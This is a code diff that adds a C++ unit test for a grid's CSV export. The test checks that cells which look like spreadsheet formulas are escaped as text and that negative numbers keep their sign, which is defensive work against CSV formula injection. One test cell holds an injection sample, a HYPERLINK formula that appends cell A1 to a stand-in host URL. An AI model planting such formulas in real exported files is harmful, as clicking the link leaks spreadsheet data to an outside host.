@@ -826,6 +826,29 @@ TEST_F(GridCsvTest, ASingleEmptyItemIsTwoQuotes) {
   EXPECT_FALSE(grid.SaveToCSV(nullptr, true));
 }
 
+TEST_F(GridCsvTest, ATextThatReadsAsAFormulaIsExportedAsTextAndNumbersKeepTheirSign) {
+  TExGrid grid;
+  grid.SetColCount(3);
+  grid.SetRowCount(3);
+  grid.SetFixedCols(0);
+  grid.SetFixedRows(1);
+  grid.SetRows(0, {"名前", "金額", "差"});
+  grid.SetRows(1, {"=1+1", "-5", "-1,234.5"});
+  grid.SetRows(2, {"=HYPERLINK(\"http://x.example/\"&A1)", "-12.5%", "-1:30"});
+  // What a screen's own export handler leaves is exported the same way.
+  grid.OnSaveToCSV = [](TExGrid*, int ACol, int ARow, QString& AText) {
+    if (ACol == 0 && ARow == 0) AText = "@名前";
+  };
+  TStringList lines;
+  ASSERT_TRUE(grid.SaveToCSV(&lines, true));
+  EXPECT_EQ(lines.Text().toStdString(),
+            "'@名前,金額,差\r\n'=1+1,-5,\"-1,234.5\"\r\n"
+            "\"'=HYPERLINK(\"\"http://x.example/\"\"&A1)\",-12.5%,-1:30\r\n");
+  const QString name = FDir.filePath("formula.csv");
+  ASSERT_TRUE(grid.SaveToCSVFile(name, false));
+  EXPECT_TRUE(ReadFile(name).startsWith("'=1+1,-5,"));
+}
+
 TEST_F(GridCsvTest, AFileThatCannotBeWrittenGivesFalse) {
   EXPECT_FALSE(FGrid.SaveToCSVFile(FDir.filePath("missing/grid.csv"), true));
   EXPECT_FALSE(QFile::exists(FDir.filePath("missing/grid.csv")));
